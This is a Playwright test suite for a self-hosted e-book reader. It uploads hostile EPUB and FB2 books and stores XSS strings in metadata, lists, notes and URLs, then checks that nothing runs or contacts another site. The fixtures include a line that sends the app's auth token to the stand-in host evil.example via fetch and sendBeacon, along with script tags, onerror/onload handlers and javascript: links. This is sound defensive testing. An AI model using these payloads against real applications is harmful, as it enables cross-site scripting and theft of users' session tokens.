/*
 * Gives the app hostile books and hostile text and checks that none of it runs, opens a dialog or
 * calls another site. The first tests upload an EPUB and an FB2 full of scripts, handlers and
 * remote addresses, and open them with the content policy stripped on the way to the browser, so
 * that the app's own handling has to hold by itself. The middle ones open ordinary books to show
 * that text and pictures survive that handling. The last ones store markup in names, notes and
 * metadata, then visit the app as owner and as share visitor. Listeners and routes are always in
 * place before the first navigation.
 */
import { strToU8, zipSync } from 'fflate'
import type { Page } from '@playwright/test'
import { test, expect, startServer, type RunningServer } from './harness'

/** An EPUB of a package document and its files, named by their paths inside the book. */
function epub(opf: string, files: Record<string, string>): Uint8Array<ArrayBuffer> {
  // The EPUB container format wants mimetype as the first entry and uncompressed, hence its place
  // and level 0; fflate writes entries in the order of the object's keys. The outer copy gives the
  // array a plain ArrayBuffer, as the return type promises.
  return new Uint8Array(zipSync({
    mimetype: [strToU8('application/epub+zip'), { level: 0 }],
    'META-INF/container.xml': strToU8('<?xml version="1.0"?><container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container"><rootfiles><rootfile full-path="content.opf" media-type="application/oebps-package+xml"/></rootfiles></container>'),
    'content.opf': strToU8(opf),
    ...Object.fromEntries(Object.entries(files).map(([name, text]) => [name, strToU8(text)])),
  }))
}

let srv: RunningServer | undefined
test.afterEach(async () => { await srv?.stop(); srv = undefined })

/**
 * The .example ending is reserved and belongs to no real site. Requests are counted when they are
 * issued, so it does not matter that nothing answers.
 */
const EVIL = 'https://evil.example'

// Every way a book can try to run script or reach another site. Each payload that runs sets
// top.__ran (or shows a dialog, or makes a request to evil.example).
const CHAPTER = `<?xml version="1.0" encoding="utf-8"?>
<html xmlns="http://www.w3.org/1999/xhtml" xmlns:svg="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">
<head>
  <title>Harbour</title>
  <meta http-equiv="refresh" content="3;url=${EVIL}/refresh"/>
  <link rel="stylesheet" type="text/css" href="style.css"/>
  <link rel="stylesheet" href="${EVIL}/remote.css"/>
  <style>@import url(${EVIL}/import.css); .bg { background: url(${EVIL}/bg.png) }</style>
  <script>top.__ran = 'inline'; alert('inline')</script>
  <script src="${EVIL}/remote.js"></script>
</head>
<body onload="top.__ran = 'body onload'">
  <h1>The hostile harbour</h1>
  <p class="bg" onmouseover="top.__ran = 'hover'">A quiet paragraph of the book.</p>
  <img src="missing.png" onerror="top.__ran = 'onerror'; alert('onerror')"/>
  <img src="${EVIL}/pixel.png"/>
  <svg:svg width="10" height="10" onload="top.__ran = 'svg onload'">
    <svg:script>top.__ran = 'svg script'</svg:script>
    <svg:image xlink:href="${EVIL}/svg.png" width="10" height="10"/>
  </svg:svg>
  <p><a href="javascript:top.__ran = 'link'; alert('link')">Tap me</a></p>
  <iframe src="${EVIL}/frame"></iframe>
  <object data="${EVIL}/object"></object>
  <script>fetch('${EVIL}/fetch?t=' + localStorage.getItem('ondrel.token')); navigator.sendBeacon('${EVIL}/beacon', 'x')</script>
</body>
</html>`

/**
 * A browser fetches a font only when text uses it, so the body rule is what would make the remote
 * font load.
 */
const STYLE = `@font-face { font-family: Evil; src: url(${EVIL}/font.woff) } body { font-family: Evil, serif }`

/**
 * The spine has a single chapter, so opening the book shows the hostile page at once.
 */
function hostileEpub(): Uint8Array<ArrayBuffer> {
  const opf = `<?xml version="1.0" encoding="utf-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="id">
  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
    <dc:identifier id="id">urn:uuid:5b1c0b9e-0a4e-4c8e-9a55-1d2b3c4d5e6f</dc:identifier>
    <dc:title>The Hostile Harbour</dc:title><dc:creator>Mallory</dc:creator><dc:language>en</dc:language>
  </metadata>
  <manifest>
    <item id="c1" href="c1.xhtml" media-type="application/xhtml+xml" properties="scripted svg"/>
    <item id="css" href="style.css" media-type="text/css"/>
    <item id="js" href="evil.js" media-type="application/javascript"/>
  </manifest>
  <spine><itemref idref="c1"/></spine>
</package>`
  // These names must equal the manifest's href values, which are resolved from the root, where
  // content.opf lies.
  return epub(opf, {
    'c1.xhtml': CHAPTER,
    'style.css': STYLE,
    'evil.js': "top.__ran = 'book script file'",
  })
}

// The same attempts in the shape of an FB2 file.
const HOSTILE_FB2 = `<?xml version="1.0" encoding="utf-8"?>
<FictionBook xmlns="http://www.gribuser.ru/xml/fictionbook/2.0" xmlns:l="http://www.w3.org/1999/xlink" xmlns:h="http://www.w3.org/1999/xhtml">
  <description><title-info><genre>prose</genre><author><first-name>Mallory</first-name><last-name>Fable</last-name></author>
    <book-title>The Hostile Tale</book-title><lang>en</lang></title-info></description>
  <body>
    <section>
      <title><p>The hostile harbour</p></title>
      <p onclick="top.__ran = 'fb2 handler'">A quiet paragraph of the book.</p>
      <p><a l:href="javascript:top.__ran = 'fb2 link'; alert('fb2 link')">Tap me</a></p>
      <image l:href="${EVIL}/fb2.png"/>
      <h:script>top.__ran = 'fb2 script'</h:script>
      <h:img src="x" onerror="top.__ran = 'fb2 onerror'"/>
      <h:iframe src="${EVIL}/fb2-frame"></h:iframe>
    </section>
  </body>
</FictionBook>`

/** Serves the app as a proxy would that drops the policy header, and, with `meta`, the start page's policy too. */
async function withoutPolicy(page: Page, origin: string, { meta }: { meta: boolean }) {
  // Only the app's own origin is matched; requests to other sites pass by this handler, and the
  // tests that count them see them in their own listener.
  await page.route(`${origin}/**`, async route => {
    const res = await route.fetch().catch(() => null)
    // The server stopped at the end of the test with requests still coming.
    if (!res) return route.abort().catch(() => {})
    // Playwright gives header names in lower case, so this one key is enough to delete. The copy
    // leaves the response's own object as it was.
    const headers = { ...res.headers() }
    delete headers['content-security-policy']
    const url = new URL(route.request().url())
    const isStart = url.pathname === '/' || url.pathname === '/index.html'
    // Only the start page is read as text and edited. Other bodies pass as bytes, since decoding a
    // font or a picture as text would damage it.
    const body = isStart && meta ? (await res.text()).replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '') : await res.body()
    // The headers and body given here replace those of the fetched response, while its status is
    // kept.
    await route.fulfill({ response: res, headers, body })
  })
}

const BOOKS = [['EPUB', 'hostile.epub', hostileEpub()], ['FB2', 'hostile.fb2', strToU8(HOSTILE_FB2)]] as const
const POLICIES = [['the policy header dropped', false], ['the header and the start page’s policy both dropped', true]] as const
// Two books times two policies make four tests, each with its own server.
for (const [fmt, file, bytes] of BOOKS) for (const [label, meta] of POLICIES) {
  test(`a hostile ${fmt} runs nothing and reaches no other site, with ${label}`, async ({ page, consoleLines }) => {
    srv = await startServer({ library: 'fixture' })
    const up = await fetch(`${srv.url}/api/upload`, { method: 'POST', headers: { 'x-filename': file }, body: new Uint8Array(bytes) })
    expect(up.status).toBe(200)
    const { book } = await up.json() as { book: { id: number } }

    const origin = new URL(srv.url).origin
    const foreign: string[] = []
    const dialogs: string[] = []
    // A data: address has the origin "null" and would look foreign, though it never leaves the
    // browser; it and blob: are left out. A request is recorded when it is made, even if it then
    // fails.
    page.on('request', r => { if (!/^(blob|data):/.test(r.url()) && new URL(r.url()).origin !== origin) foreign.push(r.url()) })
    // Once a listener exists, Playwright no longer closes dialogs by itself, and an open one would
    // block the page.
    page.on('dialog', d => { dialogs.push(d.message()); void d.dismiss() })
    // Must come before goto, or the start page would arrive with its policy intact.
    await withoutPolicy(page, origin, { meta })

    await page.goto(`${srv.url}/#/read/${book.id}/${fmt}`)
    await expect(page.locator('.reader-pct')).toHaveText(/^\d+%/)
    // The book's text may sit in any frame, so each is searched; null means it has not been
    // rendered yet.
    const frame = async () => {
      for (const f of page.frames()) if (await f.getByText('A quiet paragraph of the book.').count()) return f
      return null
    }
    await expect.poll(frame).not.toBeNull()
    // The poll checks the result but does not hand it on, so the frame is looked up once more.
    const book$ = (await frame())!
    // Hover handlers and javascript: links do nothing until someone touches them, so the test does
    // what a reader would.
    await book$.getByText('A quiet paragraph of the book.').hover()
    await book$.getByText('Tap me').click()
    // Past the book's own refresh delay.
    await page.waitForTimeout(3500)

    // The payloads mark the top window, so one look at the main page covers them wherever they sit
    // in the book. An unset mark becomes null.
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull()
    expect(dialogs).toEqual([])
    expect(foreign).toEqual([])
    expect(consoleLines.filter(l => l.startsWith('[pageerror]'))).toEqual([])
    // No refresh took the frame or the app elsewhere.
    expect(await book$.getByText('A quiet paragraph of the book.').count()).toBe(1)
    expect(page.url()).toContain(`#/read/${book.id}/${fmt}`)
  })
}

// The counterpart of the hostile cases: ordinary books in four formats must not lose their text or
// show broken pictures.
for (const fmt of ['EPUB', 'AZW3', 'MOBI', 'FB2']) test(`the fixture’s ${fmt} made inert still opens with its text and no broken picture`, async ({ page }) => {
  srv = await startServer({ library: 'fixture' })
  await page.goto(`${srv.url}/#/read/1/${fmt}`)
  await expect(page.locator('.reader-pct')).toHaveText(/^\d+%/)
  await page.keyboard.press('ArrowRight')
  const shown = async () => {
    for (const f of page.frames()) {
      // A finished image with no natural width failed to load; one still loading is not complete
      // and is not counted. The catch covers a frame replaced while it is being asked.
      const seen = await f.evaluate(() => ({
        text: /Lantern|Harbour/.test(document.body?.innerText ?? ''),
        broken: [...document.images].filter(i => i.complete && i.naturalWidth === 0).length,
      })).catch(() => null)
      if (seen?.text) return seen
    }
    return null
  }
  await expect.poll(shown).toEqual({ text: true, broken: 0 })
})

test('a good FB2 made inert still shows its text and its own pictures', async ({ page }) => {
  srv = await startServer({ library: 'fixture' })
  // The picture is carried in the file: the href #dot.png points to the binary with that id, so
  // showing it needs no request to another site.
  const good = `<?xml version="1.0" encoding="utf-8"?>
<FictionBook xmlns="http://www.gribuser.ru/xml/fictionbook/2.0" xmlns:l="http://www.w3.org/1999/xlink">
  <description><title-info><genre>prose</genre><author><first-name>Ana</first-name><last-name>Reyes</last-name></author>
    <book-title>A Good Tale</book-title><lang>en</lang></title-info></description>
  <body><section><title><p>One</p></title><p>The good harbour at dawn.</p><image l:href="#dot.png"/></section></body>
  <binary id="dot.png" content-type="image/png">iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==</binary>
</FictionBook>`
  const up = await fetch(`${srv.url}/api/upload`, { method: 'POST', headers: { 'x-filename': 'good.fb2' }, body: strToU8(good) })
  const { book } = await up.json() as { book: { id: number } }
  await page.goto(`${srv.url}/#/read/${book.id}/FB2`)
  await expect(page.locator('.reader-pct')).toHaveText(/^\d+%/)
  const shown = async () => {
    for (const f of page.frames()) {
      // Counts pictures that did load, where the test before counts broken ones. A picture dropped
      // altogether would give no broken image there, but here it leaves 0 instead of the 1
      // expected.
      const seen = await f.evaluate(() => ({
        text: /good harbour/.test(document.body?.innerText ?? ''),
        pictures: [...document.images].filter(i => i.complete && i.naturalWidth > 0).length,
      })).catch(() => null)
      if (seen?.text) return seen
    }
    return null
  }
  await expect.poll(shown).toEqual({ text: true, pictures: 1 })
})

// Each payload, if it ever runs, sets window.__xss or shows a dialog.
const PAYLOADS = [
  '<img src=x onerror="window.__xss=1;alert(1)">',
  '"><svg onload="window.__xss=2">',
  "javascript:window.__xss=3//",
  '</title></style></script><script>window.__xss=4</script>',
  "'-alert(5)-'",
]
/**
 * The index wraps round, so P(5) is the first payload again.
 */
const P = (i: number) => PAYLOADS[i % PAYLOADS.length]
/**
 * The ampersand has to go first: replaced last, it would turn the &lt; made from < into &amp;lt;.
 * Quotes are escaped as well because one value goes into an attribute.
 */
const xml = (t: string) => t.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')

/**
 * The payloads are escaped so that the package stays well-formed XML and a parser hands them on
 * exactly as written. The description is real markup with scripts mixed in, and its marks 6, 7 and
 * 8 differ from those in the list, so a failure tells which one ran.
 */
function payloadEpub(): Uint8Array<ArrayBuffer> {
  const opf = `<?xml version="1.0" encoding="utf-8"?>
<package xmlns="http://www.idpf.org/2007/opf" version="2.0" unique-identifier="id">
  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/" xmlns:opf="http://www.idpf.org/2007/opf">
    <dc:identifier id="id">urn:uuid:6c2d1cae-1b5f-4d9f-8b66-2e3c4d5e6f70</dc:identifier>
    <dc:title>${xml(P(0))}</dc:title><dc:creator opf:role="aut">${xml(P(1))}</dc:creator><dc:language>en</dc:language>
    <dc:subject>${xml(P(2).replace(',', ''))}</dc:subject><dc:publisher>${xml(P(3))}</dc:publisher>
    <dc:description>${xml(`<p>Told <b>richly</b></p><script>window.__xss=6</script><img src=x onerror="window.__xss=7"><a href="javascript:window.__xss=8">x</a>`)}</dc:description>
    <meta name="calibre:series" content="${xml(P(4))}"/>
  </metadata>
  <manifest><item id="c1" href="c1.xhtml" media-type="application/xhtml+xml"/></manifest>
  <spine><itemref idref="c1"/></spine>
</package>`
  return epub(opf, { 'c1.xhtml': '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><head><title>c</title></head><body><p>Once.</p></body></html>' })
}

// The same tour is made twice, once with the server's policy left in place and once with the
// header and the start page's policy removed.
for (const policy of [true, false]) test(`text from books, lists, shelves, shares, notes and the address is shown, never run, ${policy ? 'under the policy' : 'with no policy at all'}`, async ({ page, consoleLines }) => {
  test.setTimeout(120_000)
  const PASSWORD = 'correct horse battery'
  srv = await startServer({ library: 'fixture', password: PASSWORD })
  const token = (await (await fetch(`${srv.url}/api/login`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify({ password: PASSWORD }) })).json()).token as string
  const api = async (method: string, path: string, body?: unknown) => {
    const res = await fetch(`${srv!.url}${path}`, { method, headers: { authorization: `Bearer ${token}`, 'content-type': 'application/json' }, body: body == null ? undefined : JSON.stringify(body) })
    // Compares the path along with the result, so a failed call names itself in the message.
    expect([path, res.ok]).toEqual([path, true])
    return res.json()
  }
  // Sent without the helper, which would turn the bytes into JSON; the file name travels in a
  // header.
  const up = await fetch(`${srv.url}/api/upload`, { method: 'POST', headers: { authorization: `Bearer ${token}`, 'x-filename': 'payload.epub' }, body: payloadEpub() })
  expect(up.status).toBe(200)
  const id = (await up.json()).book.id as number
  // Book 1 of the fixture joins the hostile one, so the list also holds an ordinary title.
  const list = await api('POST', '/api/lists', { name: P(0), books: [id, 1] })
  const shelf = await api('POST', '/api/shelves', { name: P(1), query: P(3) })
  const share = await api('POST', '/api/shares', { name: P(4), scope: { type: 'all', value: '' }, download: true })
  await api('PUT', `/api/books/${id}/review`, { comment: P(2) })
  await api('POST', `/api/notes/${id}`, { kind: 'highlight', loc: 'epubcfi(/6/2!/4/2,/1:0,/1:4)', text: P(3), note: P(0), chapter: P(1), percent: 0.1, fmt: 'EPUB' })
  // Puts the hostile book under the status page that the owner visits below.
  await api('PUT', `/api/status/${id}`, { state: 'reading' })

  const origin = new URL(srv.url).origin
  // Never emptied, so a dialog from one address also fails the checks that follow it; the first
  // failure names the address.
  const dialogs: string[] = []
  page.on('dialog', d => { dialogs.push(d.message()); void d.dismiss() })
  if (!policy) await withoutPolicy(page, origin, { meta: true })
  const q = encodeURIComponent(P(0))
  const visit = async (who: string, fragments: string[]) => {
    for (const f of fragments) {
      await page.goto(`${srv!.url}/${f}`)
      await page.waitForLoadState('networkidle')
      const ran = await page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? null)
      // Who and fragment stand on both sides only so that a failure prints them; the real check is
      // that the mark is null and no dialog has come.
      expect([who, f, ran, dialogs]).toEqual([who, f, null, []])
    }
  }
  // Runs before the app's own scripts on each page load, so the owner is signed in from the start.
  // The token is stored as JSON, and the visitor mark switches this off.
  await page.addInitScript(t => { if (!sessionStorage.getItem('visitor')) localStorage.setItem('ondrel.token', JSON.stringify(t)) }, token)
  // The payload also goes into the address itself, as search text, tag, author and sort order, and
  // at the end in place of a list's id.
  await visit('owner', ['#/', '#/browse', `#/browse?q=${q}`, `#/browse?tags=${q}`, `#/browse?authors=${q}&sort=${q}`, `#/book/${id}`,
    '#/lists', `#/list/${list.id}`, `#/shelf/${shelf.id}`, '#/status/reading', '#/today', '#/settings', '#/inbox', `#/free?q=${q}`, `#/list/${q}`])
  // Typed into the search box, each payload becomes a search and its address.
  for (const payload of PAYLOADS) {
    await page.getByRole('searchbox', { name: 'Search' }).fill(payload)
    await page.getByRole('searchbox', { name: 'Search' }).press('Enter')
    await page.waitForLoadState('networkidle')
    expect([payload, await page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? null), dialogs]).toEqual([payload, null, []])
  }
  // The payloads were there to run: shown as the text they are.
  await page.goto(`${srv.url}/#/lists`)
  await expect(page.getByText(P(0), { exact: true }).first()).toBeVisible()
  // The mark goes in with the token's removal: without it the init script would sign the owner in
  // again on the next load. Session storage outlasts reloads in the same tab.
  await page.evaluate(() => { sessionStorage.setItem('visitor', '1'); localStorage.removeItem('ondrel.token') })
  // The share link has to come first, as the pages after it are opened on the access it gives.
  await visit('visitor', [`#/s/${share.token}`, '#/', '#/browse', `#/browse?q=${q}`, `#/book/${id}`])
  expect(consoleLines.filter(l => l.startsWith('[pageerror]'))).toEqual([])
})
